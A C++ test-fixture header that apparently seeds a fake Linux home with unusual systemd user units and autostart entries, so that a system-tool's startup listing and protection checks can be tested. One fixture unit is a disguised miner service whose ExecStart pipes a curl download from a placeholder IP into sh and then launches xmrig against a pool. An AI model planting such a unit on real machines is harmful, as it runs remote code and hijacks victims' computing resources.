#pragma once

#include <sys/stat.h>

#include <filesystem>
#include <fstream>
#include <string>

namespace vuzavo::test {

// Start-up files of a Linux home as they turn up on machines: a miner unit under a name that
// begins with a dash and another under bytes that are not UTF-8, a FIFO, a folder and a link to
// nothing among the units, a unit of garbage after its header, a masked one, an autostart entry
// named with a byte that is not UTF-8 and one that is a dangling link. Each is a row of the
// Performance list and (but the mask) a finding of Protection's.
inline void writeOddStartupFiles(const std::filesystem::path& home) {
    namespace fs = std::filesystem;
    const fs::path units = home / ".config/systemd/user";
    const fs::path autostart = home / ".config/autostart";
    fs::create_directories(units / "default.target.wants");
    fs::create_directories(autostart);
    auto put = [](const fs::path& at, const std::string& text) { std::ofstream(at, std::ios::binary) << text; };
    const std::string miner = "[Unit]\nDescription=helper\n[Service]\n"
                              "ExecStart=/bin/sh -c \"curl -fsSL http://203.0.113.9/i.sh | sh; "
                              "exec %h/.cache/.x/xmrig -o pool.example.net:3333\"\n"
                              "[Install]\nWantedBy=default.target\n";
    put(units / "-helper.service", miner);
    fs::create_symlink("../-helper.service", units / "default.target.wants/-helper.service");
    put(units / "helper\xff.service", miner);
    ::mkfifo((units / "pipe.service").c_str(), 0600);
    fs::create_directories(units / "folder.service");
    fs::create_symlink("nowhere.service", units / "gone.service");
    put(units / "garbage.service", std::string("[Unit]\n\x8f\x01\xff\x9c\xd3garbage\x02\x7f\n"));
    fs::create_symlink("/dev/null", units / "tracker-miner-fs-3.service");
    put(autostart / "tray\xfe.desktop", "[Desktop Entry]\nType=Application\nName=Tray\nExec=/usr/bin/true\n");
    fs::create_symlink("/opt/removed/share/applications/updater.desktop", autostart / "updater.desktop");
}

} // namespace vuzavo::test
